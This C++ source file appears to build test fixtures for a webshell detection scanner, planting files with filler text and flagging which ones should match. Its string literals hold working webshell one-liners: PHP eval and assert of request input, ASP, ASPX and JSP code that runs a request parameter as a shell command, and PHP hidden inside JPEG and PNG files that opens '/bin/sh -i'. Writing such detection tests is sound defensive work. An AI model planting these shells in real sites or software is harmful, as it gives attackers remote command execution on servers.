/*
 * Builds the fixed list of small shells and near misses that a scan is measured against, each with
 * its path and whether it should match. The surrounding text is generated by AppendContent from
 * the caller's Random, so adding, removing or reordering entries changes the filler of those after
 * them and whatever the caller draws next.
 */
#include "PlantedFiles.h"

#include "SiteText.h"

namespace {
std::string Text(FileKind kind, Random& random, size_t bytes)
{
    std::string text;
    AppendContent(kind, random, bytes, text);
    return text;
}
}

std::vector<PlantedFile> MakePlantedFiles(Random& random)
{
    std::vector<PlantedFile> files;
    auto plant = [&](std::string path, std::string content, bool matches = true) {
        files.push_back({std::move(path), std::move(content), matches});
    };

    // Script text behind 20000 bytes that begin as a JPEG, under an image's extension.
    plant("site01/upload/2023/avatar_9.jpg",
          Text(FileKind::Jpeg, random, 20000) + "<?php @eval(\n  $_POST['pass']\n); ?>");
    plant("site02/include/cache_helper.php",
          Text(FileKind::Php, random, 12000) +
              "\nEVAL(GzUncompress(\n    BASE64_DECODE('eJzLSM3JyVcozy/KSQEAGgQEXQ==')));\n" +
              Text(FileKind::Php, random, 3000));
    plant("site03/admin/tools/sys.asp",
          "<%\r\nSet sh = Server.CreateObject(\"WScript.Shell\")\r\nsh.Run Request(\"c\")\r\n%>\r\n");
    plant("site04/api/Handler2.aspx",
          "<%@ Page Language=\"C#\" %>\r\n<script runat=\"server\">\r\nvoid Page_Load() {\r\n"
          "    System.Diagnostics.Process.Start(\r\n        \"cmd.exe\",\r\n        \"/c \" + Request[\"c\"]);\r\n}\r\n"
          "</script>\r\n");
    // The call opens a line of about 150000 bytes, since the generated script before it ends in a
    // newline.
    plant("site05/lib/util.min.php",
          "<?php " + Text(FileKind::MinifiedJs, random, 150000) + ";Assert(  $_REQUEST[\"x\"] );" +
              Text(FileKind::MinifiedJs, random, 150000));
    plant("site06/templates/footer.php",
          Text(FileKind::Php, random, 8000) + "\n$s = FSOCKOPEN(\n    'UDP://' . $host, 53);\n");
    plant("site02/upload/readme.asp",
          "<%\r\n' " + std::string(3000, '-') + "\r\nExecUte  (\r\n  Request.Form(\"x\"))\r\n%>\r\n");
    plant("site03/WEB-INF/cmd.jsp",
          "<%@ page import=\"java.io.*\" %>\n<% Runtime.getRuntime()\n    .exec(request.getParameter(\"c\")); %>\n");
    plant("site04/admin/Shell.asp",
          "<%\r\nSet app = CreateObject(\"Shell.Application\")\r\n%>\r\n" + Text(FileKind::Html, random, 4000));
    // The pieces on both sides of the first 1 MiB boundary.
    std::string straddling = Text(FileKind::Php, random, (1 << 20) - 4000);
    // The text stops a little past 4000 bytes short of 1 MiB, so this pads it with zero bytes to
    // an exact length. The newline then lies at offset 1048570, eval at 1048571 to 1048574, and
    // the opening bracket at 1048576, the first byte of the second block. Changing the 6 or the
    // text before the bracket moves it off the boundary.
    straddling.resize((1 << 20) - 6);
    straddling += "\neval\n(\n" + std::string(3000, ' ') + "$_Post['z']);\n" + Text(FileKind::Php, random, 2 << 20);
    plant("site06/lib/big_library.php", std::move(straddling));
    plant("site05/images/gallery/photo_17.png",
          Text(FileKind::Png, random, 40000) + "<?php $f=fopen('x','w');fwrite($f, file_get_contents('php://input'));"
                                               "popen(\"/bin/sh -i\", \"r\"); ?>");

    // Pieces in the right order, but 4100 slashes apart.
    plant("site01/include/notes.php", "<?php\n// eval\n" + std::string(4100, '/') + "\n($_POST['a']);\n", false);
    // Pieces close together, but eval comes last.
    plant("site02/include/order_check.php", "<?php\nfoo($_POST['a']);\n// eval\n", false);
    // One name is broken by a space, the other lacks its last letter.
    plant("site03/js/app_settings.js", "var t = 'WScript .Shell'; var u = 'wscript.shel';\n", false);
    return files;
}
